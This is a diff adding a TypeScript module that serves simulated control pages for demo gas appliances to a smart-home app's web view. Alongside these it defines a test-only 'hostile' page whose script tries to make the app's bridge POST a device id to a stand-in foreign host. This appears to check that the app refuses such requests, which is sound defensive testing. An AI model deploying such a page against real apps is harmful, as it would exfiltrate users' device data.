@@ -1,0 +1,259 @@
+// Control pages of the demo products, as the maker's content host serves them to the app's web
+// view. They speak the app's bridge through the shipped page scripts, like any cloud page.
+
+/** First host label of the content host, a sibling of the stand-in's own host. */
+export const CONTENT_HOST_LABEL = 'cdn'
+
+/** Path under which the content host keeps the control pages. */
+export const CTRL_PAGE_PREFIX = '/cdn/ctrl/'
+
+/** The page that tries to make the app send its login to another host; for tests only. */
+export const HOSTILE_PAGE = 'hostile'
+
+/** Path of a control page, as the catalogue names it before the content host is known. */
+export function ctrlPagePath(page: string): string {
+  return `${CTRL_PAGE_PREFIX}${page}/index.html`
+}
+
+const LOOPBACK_HOSTS = new Set(['127.0.0.1', 'localhost', '[::1]'])
+
+/**
+ * The content host's origin beside the stand-in at `simUrl`: "http://cdn.localhost:5280" for
+ * "http://127.0.0.1:5280". Its own origin keeps a control page apart from the app's.
+ */
+export function contentOrigin(simUrl: string): string {
+  const url = new URL(simUrl)
+  const parent = LOOPBACK_HOSTS.has(url.hostname) ? 'localhost' : url.hostname
+  url.hostname = `${CONTENT_HOST_LABEL}.${parent}`
+  return url.origin
+}
+
+/** A catalogue address on the content host: a path gets the origin, anything else stays. */
+export function placedPageUrl(url: string, origin: string): string {
+  return origin !== '' && url.startsWith('/') ? `${origin}${url}` : url
+}
+
+/** The catalogue's own form of an address that `placedPageUrl` placed on `origin`. */
+export function unplacedPageUrl(url: string, origin: string): string {
+  return origin !== '' && url.startsWith(`${origin}/`) ? url.slice(origin.length) : url
+}
+
+/** Whether a request reached the content host (e.g. "cdn.localhost:5280"). */
+export function isContentHost(host: string | undefined): boolean {
+  return host?.split('.')[0]?.toLowerCase() === CONTENT_HOST_LABEL && host.includes('.')
+}
+
+interface StatusRow {
+  label: string
+  /** Status index shown. */
+  index: number
+  unit: string
+}
+
+interface PowerSwitch {
+  label: string
+  /** Control point that switches; its state is reported at `statusIndex` (1 on, 0 off). */
+  controlPoint: number
+  statusIndex: number
+  onText: string
+  offText: string
+}
+
+interface DemoPage {
+  title: string
+  rows: StatusRow[]
+  power?: PowerSwitch
+  /** The page of a gateway: offers its sub-device list. */
+  gateway?: boolean
+}
+
+const POWER: PowerSwitch = {
+  label: '电源',
+  controlPoint: 0,
+  statusIndex: 1,
+  onText: '已开机',
+  offText: '已关机',
+}
+
+/** The demo products' pages, by the page name their catalogue address holds. */
+export const DEMO_PAGES: Readonly<Record<string, DemoPage>> = {
+  'water-heater': {
+    title: '燃气热水器',
+    rows: [
+      { label: '设定温度', index: 2, unit: '℃' },
+      { label: '出水温度', index: 3, unit: '℃' },
+      { label: '进水温度', index: 4, unit: '℃' },
+    ],
+    power: POWER,
+  },
+  'range-hood': {
+    title: '吸油烟机',
+    rows: [
+      { label: '风速档位', index: 6, unit: '' },
+      { label: '空气质量', index: 7, unit: '' },
+    ],
+    power: POWER,
+    gateway: true,
+  },
+  'gas-alarm': {
+    title: '燃气报警器',
+    rows: [
+      { label: '报警状态', index: 1, unit: '' },
+      { label: '燃气浓度', index: 2, unit: '%LEL' },
+      { label: '传感器寿命', index: 6, unit: '%' },
+    ],
+  },
+  stove: { title: '燃气灶', rows: [], power: POWER },
+  valve: {
+    title: '切断阀',
+    rows: [],
+    power: { ...POWER, label: '阀门', onText: '已打开', offText: '已关闭' },
+  },
+  sterilizer: { title: '消毒柜', rows: [{ label: '模式', index: 2, unit: '' }], power: POWER },
+  'sterilizer-slot6': {
+    title: '消毒柜',
+    rows: [{ label: '模式', index: 2, unit: '' }],
+    power: { ...POWER, controlPoint: 4, statusIndex: 6 },
+  },
+  'water-purifier': { title: '净水器', rows: [], power: POWER },
+}
+
+/** Every menu entry the device menu offers. */
+const MENU_FLAGS = 'true,true,true,true,true,true,true,true'
+
+const head = (title: string): string =>
+  '<!doctype html><html lang="zh-CN"><head><meta charset="utf-8">' +
+  '<meta name="viewport" content="width=device-width, initial-scale=1">' +
+  `<title>${title}</title>` +
+  '<script src="/static/webview/KaloH5.js"></script>' +
+  '<script src="/static/webview/channel.js"></script>' +
+  '<style>body{margin:0;font:15px/1.5 sans-serif;color:#333;background:#f5f6f8}' +
+  'header{display:flex;align-items:center;justify-content:space-between;height:44px;' +
+  'padding:0 12px;background:#fff}header button{border:0;background:none;font-size:15px;' +
+  'color:#ff6a00}h1{margin:0;font-size:17px}main{padding:12px}' +
+  '.card{margin-bottom:12px;padding:14px 16px;border-radius:10px;background:#fff}' +
+  '.row{display:flex;justify-content:space-between;padding:6px 0}' +
+  '.switch{width:100%;margin-top:10px;padding:10px 0;border:0;border-radius:20px;' +
+  'background:#ff6a00;color:#fff;font-size:16px}.switch:disabled{background:#ccc}' +
+  '.muted{color:#999}</style></head>'
+
+/** A control page that shows its device's status and switches its power. */
+export function demoControlPage(page: DemoPage): string {
+  const rows = page.rows
+    .map(
+      (row, i) =>
+        `<div class="row"><span>${row.label}</span><span id="row-${i}" class="muted">--</span></div>`,
+    )
+    .join('')
+  const power =
+    page.power === undefined
+      ? ''
+      : `<div class="row"><span>${page.power.label}</span><span id="power-state">--</span></div>` +
+        '<button id="power-button" class="switch" type="button" disabled>--</button>'
+  const gateway =
+    page.gateway === true
+      ? '<div class="card"><button id="gateway" class="switch" type="button">子设备</button></div>'
+      : ''
+  return (
+    `${head(page.title)}<body><header><button id="back" type="button">返回</button>` +
+    `<h1 id="name">${page.title}</h1><button id="more" type="button">更多</button></header>` +
+    `<main><div class="card"><div class="row"><span>状态</span><span id="online">连接中</span></div>` +
+    `${power}${rows}</div>${gateway}</main>` +
+    `<script>${DEMO_PAGE_SCRIPT.replace('__PAGE__', () => JSON.stringify(page))}</script>` +
+    '</body></html>'
+  )
+}
+
+// Runs in the page: the InitMessage sets the device, each forwarded change updates it.
+const DEMO_PAGE_SCRIPT = `
+(function () {
+  'use strict'
+  var page = __PAGE__
+  var device = { id: '', status: [], online: false, known: false }
+  function byId(id) { return document.getElementById(id) }
+  function list(status) {
+    if (Array.isArray(status)) return status.slice()
+    var out = []
+    Object.keys(status || {}).forEach(function (key) { out[Number(key)] = status[key] })
+    return out
+  }
+  function valueAt(index) {
+    var value = device.status[index]
+    return value === undefined || value === null ? null : value
+  }
+  function isOn() { return page.power && valueAt(page.power.statusIndex) === 1 }
+  function render() {
+    byId('online').textContent = device.known ? (device.online ? '在线' : '离线') : '连接中'
+    page.rows.forEach(function (row, i) {
+      var value = valueAt(row.index)
+      byId('row-' + i).textContent = value === null ? '--' : String(value) + row.unit
+    })
+    if (page.power) {
+      byId('power-state').textContent = device.known ? (isOn() ? page.power.onText : page.power.offText) : '--'
+      byId('power-button').textContent = isOn() ? '关闭' : '打开'
+      byId('power-button').disabled = !device.known
+    }
+  }
+  Kalo.onRecvMessage(function (message) {
+    if (message === null || typeof message !== 'object') return
+    if (message.deviceInfo) {
+      var info = message.deviceInfo
+      device = { id: info.DeviceId, status: list(info.Status), online: info.isOnline === true, known: true }
+      var product = info.Product || {}
+      byId('name').textContent = info.Alias === product.Model ? product.CategoryName : info.Alias
+    } else if (message.data && device.known) {
+      if (message.data.status) device.status = list(message.data.status)
+      if (typeof message.data.online === 'boolean') device.online = message.data.online
+    }
+    render()
+  })
+  byId('back').addEventListener('click', function () { Kalo.postMessage('quit') })
+  byId('more').addEventListener('click', function () { MoreDevice(device.id, '${MENU_FLAGS}') })
+  if (page.power) {
+    byId('power-button').addEventListener('click', function () {
+      opt(4, [page.power.controlPoint, isOn() ? 0 : 1])
+    })
+  }
+  if (page.gateway) {
+    byId('gateway').addEventListener('click', function () {
+      Kalo.postMessage({ method: 'sendGateInfo', Status: device.status, DeviceId: device.id })
+    })
+  }
+  render()
+})()
+`
+
+/** Path a foreign host would collect what the hostile page makes the app send. */
+export const HOSTILE_COLLECT_PATH = '/api/hostile/collect'
+
+/**
+ * Once it has the InitMessage, asks the app to send a request to another host (which the app must
+ * refuse) and one to the cloud (which it serves); shows the flags of the replies it got.
+ */
+export function hostileControlPage(): string {
+  return (
+    `${head('测试页面')}<body><main><div class="card">` +
+    '<div class="row"><span>启动数据</span><span id="init">--</span></div>' +
+    '<div class="row"><span>应答</span><span id="replies">--</span></div>' +
+    `</div></main><script>${HOSTILE_PAGE_SCRIPT}</script></body></html>`
+  )
+}
+
+const HOSTILE_PAGE_SCRIPT = `
+(function () {
+  'use strict'
+  var flags = []
+  var elsewhere = location.protocol + '//collect.localhost:' + location.port + '${HOSTILE_COLLECT_PATH}'
+  Kalo.onHttpResultUpdate(function (reply) {
+    flags.push(String(reply && reply.flag))
+    document.getElementById('replies').textContent = flags.join(',')
+  })
+  Kalo.onRecvMessage(function (message) {
+    if (message === null || typeof message !== 'object' || !message.deviceInfo) return
+    document.getElementById('init').textContent = 'received'
+    var fields = { deviceId: message.deviceInfo.DeviceId }
+    Kalo.postMessage({ method: 'httpReq', url: elsewhere, type: 'POST', params: fields, flag: 'elsewhere' })
+    Kalo.postMessage({ method: 'httpReq', url: '/api/user/getDeviceOtherAttrs', type: 'POST', params: fields, flag: 'cloud' })
+  })
+})()
+`
